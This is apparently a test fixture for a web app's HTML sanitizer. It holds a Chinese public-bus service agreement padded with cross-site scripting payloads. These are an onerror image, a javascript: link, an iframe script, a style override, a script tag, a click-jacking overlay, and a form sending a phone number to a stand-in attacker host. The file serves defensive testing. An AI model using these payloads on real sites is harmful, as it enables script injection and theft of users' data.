// An agreement as a compromised server might send it: the markup the app draws (headings, paragraphs,
// lists, a web link) and the markup it must never draw or run. Each attack writes to window.__pwned.

export const AGREEMENT_LINK = "https://www.qingwu-bus.example/privacy";

export const HOSTILE_AGREEMENT = [
  "<h2>青梧公交服务协议</h2>",
  "<p>本协议由青梧县公共交通有限公司与用户共同订立。</p>",
  "<h3>一、个人信息</h3>",
  "<ul><li>我们只收集提供服务所必需的信息。</li><li>您可以随时查询和更正您的信息。</li></ul>",
  `<p>详见<a href="${AGREEMENT_LINK}">隐私政策全文</a>。</p>`,
  '<img src="x" onerror="window.__pwned=(window.__pwned||[]).concat(\'img\')">',
  "<a href=\"javascript:window.__pwned=(window.__pwned||[]).concat('link')\">点此领取优惠</a>",
  '<iframe src="https://evil.example/frame" srcdoc="<script>parent.__pwned=[\'frame\']</script>"></iframe>',
  '<form action="https://evil.example/steal"><input name="phone" placeholder="手机号"><button>提交</button></form>',
  "<style>body{background:#ff0000 !important}.nav-host{display:none}</style>",
  "<script>window.__pwned=(window.__pwned||[]).concat('script')</script>",
  '<p style="position:fixed;inset:0;background:#000" onclick="window.__pwned=[\'click\']">末条</p>',
].join("");
